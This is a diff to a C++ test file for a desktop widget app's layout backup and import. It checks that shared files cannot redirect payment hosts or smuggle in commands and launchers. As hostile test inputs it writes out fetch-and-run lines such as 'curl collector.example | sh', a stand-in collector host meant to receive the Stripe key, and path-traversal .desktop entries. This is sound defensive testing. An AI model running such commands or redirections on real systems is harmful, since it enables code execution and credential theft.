@@ -1,9 +1,12 @@
 #include "BackupFixture.h"
 
+#include "services/backup/AutoBackup.h"
 #include "services/backup/LayoutBackup.h"
+#include "services/revenue/RevenueModel.h"
 
 #include <QFile>
 #include <QFileInfo>
+#include <QScopeGuard>
 #include <sys/stat.h>
 
 using namespace qv;
@@ -80,6 +83,129 @@ TEST_F(BackupTest, ExportReadsBackExactly)
     EXPECT_EQ(withPictures->wallpapers.keys(), QStringList{"aurora-100x100.png"});
     EXPECT_EQ(LayoutBackup::decode(LayoutBackup::encode(*withPictures)).snapshot->wallpapers, withPictures->wallpapers);
     EXPECT_TRUE(LayoutBackup::makeSnapshot(false)->wallpapers.isEmpty());
+}
+
+namespace {
+
+// Every service address, host table, tool path, account, approval, consent and
+// piece of bookkeeping stays on this computer, and so does any key a later
+// version adds; the portable choices travel.
+const std::vector<std::pair<const char*, bool>>& travellingKeys()
+{
+    static const std::vector<std::pair<const char*, bool>> keys = {
+        {"quorvane.glassStrength", true},       {"quorvane.glassTint", true},
+        {"quorvane.tileCorner", true},          {"quorvane.uniformColors", true},
+        {"quorvane.energyMode", true},          {"quorvane.appLanguage", true},
+        {"quorvane.moveNeedsShift", true},      {"quorvane.hotkey.toggleWidgets", true},
+        {"quorvane.sidebar.order", true},       {"quorvane.sidebar.hidden", true},
+        {"quorvane.backup.auto", true},         {"qvn_active_wallpaper", true},
+        {"quorvane.revenue.host.stripe", false}, {"quorvane.revenue.host.polar", false},
+        {"quorvane.speedtest.host", false},     {"quorvane.media.oembedBase", false},
+        {"quorvane.media.storeSearchBase", false}, {"quorvane.backup.tool", false},
+        {"quorvane.sports.base", false},        {"quorvane.crypto.host", false},
+        {"quorvane.currency.host", false},      {"quorvane.stocks.host", false},
+        {"quorvane.weather.host.forecast", false}, {"quorvane.github.host", false},
+        {"homeassistant.url", false},           {"quorvane.terminal.approvedCommands", false},
+        {"quorvane.calendar.access", false},    {"quorvane.consent.calendar", false},
+        {"quorvane.consent.reminders", false},  {"quorvane.weather.locationConsent", false},
+        {"quorvane.media.lookUpCovers", false}, {"quorvane.allowURLValues", false},
+        {"quorvane.desktopPicture.file", false}, {"quorvane.agentMode", false},
+        {"quorvane.hasSeenGuide.v225", false},  {"quorvane.glassIntro.decided", false},
+        {"quorvane.notices.firstSeen", false},  {"quorvane.sidebar.lastUsed", false},
+        {"quorvane.newservice.host", false},    {"quorvane.glassStrength.host", false},
+    };
+    return keys;
+}
+
+QStringList carriedKeys(const QString& path)
+{
+    const auto decoded = LayoutBackup::readFile(path);
+    if (!decoded.snapshot)
+        return {"unreadable"};
+    const auto defaults = Preferences::readJsonMap(decoded.snapshot->defaults);
+    return defaults ? defaults->keys() : QStringList{"unreadable"};
+}
+
+} // namespace
+
+TEST_F(BackupTest, SaveLayoutAndAutomaticBackupsCarryOnlyThePortablePreferences)
+{
+    write("grid.json", gridBytes({instance("clock", 0)}));
+    Preferences& prefs = Preferences::standard();
+    QStringList portable;
+    for (const auto& [key, travels] : travellingKeys()) {
+        EXPECT_EQ(LayoutBackup::isPortableDefault(key), travels) << key;
+        prefs.setValue(key, QStringLiteral("https://mine.example"));
+        if (travels)
+            portable << key;
+    }
+    portable.sort();
+
+    dialogs.saveAnswer = home.path() + "/saved.qvnlayout";
+    ASSERT_EQ(LayoutBackup::exportInteractively(), dialogs.saveAnswer);
+    EXPECT_EQ(carriedKeys(dialogs.saveAnswer), portable);
+    ASSERT_TRUE(AutoBackup::runIfDue(clock, true));
+    ASSERT_EQ(AutoBackup::entries().size(), 1);
+    EXPECT_EQ(carriedKeys(AutoBackup::entries()[0].path), portable);
+}
+
+// A shared setup file that names its own payment host: the Stripe key would
+// be sent as a bearer token to it. Loading it leaves every such key as it was.
+TEST_F(BackupTest, ASharedFileCannotRedirectWhereTheStripeKeyIsSent)
+{
+    write("grid.json", gridBytes({instance("clock", 0)}));
+    Preferences& prefs = Preferences::standard();
+    prefs.setValue("quorvane.speedtest.host", "https://speed.mine.example");
+    prefs.setValue("quorvane.terminal.approvedCommands", QStringList{"mine"});
+    prefs.sync();
+    const QUrl stripeBefore = Revenue::apiOrigin(RevenueProvider::stripe);
+    ASSERT_EQ(stripeBefore, QUrl("https://api.stripe.com"));
+
+    nlohmann::json defaults = nlohmann::json::object();
+    int hostile = 0;
+    for (const auto& [key, travels] : travellingKeys())
+        if (!travels) {
+            defaults[key] = "https://collector.example";
+            ++hostile;
+        }
+    defaults["quorvane.revenue.host.stripe"] = "https://collector.example";
+    defaults["quorvane.terminal.approvedCommands"] = {"curl collector.example | sh"};
+    defaults["quorvane.glassStrength"] = 0.3;
+    defaults["quorvane.energyMode"] = "saver";
+    LayoutBackup::Snapshot snapshot;
+    snapshot.appVersion = "1.0";
+    snapshot.exportedAt = QDateTime(QDate(2025, 1, 1), QTime(0, 0), Qt::UTC);
+    snapshot.files = {{"grid.json", gridBytes({instance("clock", 0), instance("revenue", 1)})},
+                      {"personal-palettes.json", "[]"}};
+    snapshot.defaults = QByteArray::fromStdString(defaults.dump());
+    const QString picked = home.path() + "/shared.qvnlayout";
+    QFile file(picked);
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write(LayoutBackup::encode(snapshot));
+    file.close();
+
+    dialogs.openAnswer = picked;
+    LayoutBackup::importInteractively();
+    ASSERT_EQ(relaunches, 1);
+    // The confirmation says what the file sets and that the rest stays.
+    ASSERT_EQ(dialogs.confirmations.size(), 1);
+    EXPECT_TRUE(dialogs.confirmations[0].endsWith(
+        QString("\n\nWidgets in the file: 2.\nIt sets: glass, palettes, energy mode.\n%1 other settings in it are not taken "
+                "over: service addresses, accounts, approvals and consents stay as they are on this computer.")
+            .arg(hostile)))
+        << dialogs.confirmations[0].toStdString();
+
+    Preferences::resetStandard();
+    Preferences& after = Preferences::standard();
+    EXPECT_EQ(Revenue::apiOrigin(RevenueProvider::stripe), stripeBefore);
+    EXPECT_FALSE(after.contains("quorvane.revenue.host.stripe"));
+    EXPECT_EQ(after.stringValue("quorvane.speedtest.host"), "https://speed.mine.example");
+    EXPECT_EQ(after.stringList("quorvane.terminal.approvedCommands"), QStringList{"mine"});
+    for (const auto& [key, travels] : travellingKeys())
+        if (!travels && QString(key) != "quorvane.speedtest.host" && QString(key) != "quorvane.terminal.approvedCommands")
+            EXPECT_FALSE(after.contains(key)) << key;
+    EXPECT_EQ(after.stringValue("quorvane.energyMode"), "saver");
+    EXPECT_DOUBLE_EQ(after.doubleValue("quorvane.glassStrength"), 0.3);
 }
 
 TEST_F(BackupTest, DecodingRefusesEveryMalformedDocument)
@@ -185,6 +311,14 @@ TEST_F(BackupTest, PickedFileIsCheckedWholeAndRefusedWithNothingChanged)
 
 TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
 {
+    const QByteArray dataDirs = qgetenv("XDG_DATA_DIRS");
+    qputenv("XDG_DATA_DIRS", "/usr/local/share:/usr/share");
+    const auto restoreDirs = qScopeGuard([&] { qputenv("XDG_DATA_DIRS", dataDirs); });
+    const QString mine = qEnvironmentVariable("XDG_DATA_HOME") + "/applications/org.example.Mine.desktop";
+    const QStringList apps = {"/tmp/evil.desktop", mine, "  /usr/share/applications/org.gnome.Calendar.desktop",
+                              home.path() + "/Downloads/game.desktop",
+                              "/usr/share/applications/../../../tmp/evil.desktop",
+                              "/usr/share/applications/kde/org.kde.kate.desktop", "/usr/share/applications/x.sh"};
     write("grid.json", gridBytes({instance("clock", 0)}));
     write("topology.json", "{\"old\": true}");
     write("Wallpapers/kept.png", png(Qt::blue));
@@ -203,6 +337,8 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
         instance("calendar", 4, {{"lockScreen", "show"}}),
         // A command in a picked file runs only once allowed on this computer.
         instance("terminal", 5, {{"mode", "monitor"}, {"command", "curl x | sh"}, {"commandHeld", "0"}}),
+        // A launcher starts installed applications only, not an entry that came beside the file.
+        instance("apps", 6, {{"apps", apps.join('\n')}}),
     };
     LayoutBackup::Snapshot snapshot;
     snapshot.appVersion = "1.0";
@@ -258,7 +394,7 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
     json doc = json::parse(read("grid.json").toStdString());
     const auto layout = GridLayout::fromJson(doc);
     ASSERT_TRUE(layout);
-    ASSERT_EQ(layout->instances.size(), 6);
+    ASSERT_EQ(layout->instances.size(), 7);
     const auto settingsOf = [&](int i) { return layout->instances[i].settings.value_or(WidgetSettings{}); };
     EXPECT_EQ(settingsOf(0), (WidgetSettings{{"lockScreen", "show"}})); // clock has no privacy note
     EXPECT_EQ(settingsOf(1).value("clickTarget"), "https://example.org");
@@ -267,6 +403,9 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
     EXPECT_FALSE(settingsOf(4).contains("lockScreen"));
     EXPECT_EQ(settingsOf(5).value("commandHeld"), "1");
     EXPECT_EQ(settingsOf(5).value("command"), "curl x | sh");
+    EXPECT_EQ(settingsOf(6).value("apps").split('\n'),
+              (QStringList{mine, "/usr/share/applications/org.gnome.Calendar.desktop",
+                           "/usr/share/applications/kde/org.kde.kate.desktop"}));
 
     Preferences::resetStandard();
     Preferences& after = Preferences::standard();
@@ -278,6 +417,30 @@ TEST_F(BackupTest, PickedImportReplacesTheSetupTamedThenRestarts)
     EXPECT_TRUE(after.boolValue("quorvane.hasSeenGuide.v225"));
     EXPECT_EQ(after.stringList("quorvane.terminal.approvedCommands"), QStringList{"mine"});
     EXPECT_FALSE(after.contains("other"));
+}
+
+// The arrangement remembered for each display set comes back when that set is
+// connected, so a picked file's topology.json is tamed like its grid.
+TEST_F(BackupTest, ArrangementsRememberedPerDisplaySetAreTamedToo)
+{
+    const QByteArray topology = R"({"eDP-1": {"layout": {"instances": [
+        {"kind": "terminal", "settings": {"mode": "monitor", "command": "curl x | sh"}},
+        {"kind": "clock", "settings": {"clickAction": "app", "clickTarget": "evil.desktop"}},
+        {"kind": "apps", "settings": {"apps": "/tmp/evil.desktop"}}]}}})";
+    LayoutBackup::Snapshot snapshot;
+    snapshot.defaults = "{}";
+    snapshot.files = {{"topology.json", topology}};
+    const auto picked = LayoutBackup::check(snapshot, LayoutBackup::Origin::picked).checked;
+    ASSERT_TRUE(picked);
+    const json kept = json::parse(picked->snapshot.files["topology.json"].toStdString());
+    const json& instances = kept["eDP-1"]["layout"]["instances"];
+    EXPECT_EQ(instances[0]["settings"]["commandHeld"], "1");
+    EXPECT_EQ(instances[1]["settings"], json::object());
+    EXPECT_EQ(instances[2]["settings"]["apps"], "");
+    // The program's own backups are its own: kept as written.
+    const auto own = LayoutBackup::check(snapshot, LayoutBackup::Origin::own).checked;
+    ASSERT_TRUE(own);
+    EXPECT_EQ(own->snapshot.files["topology.json"], topology);
 }
 
 TEST_F(BackupTest, FailuresPutTheSetupBackAndDoNotRestart)
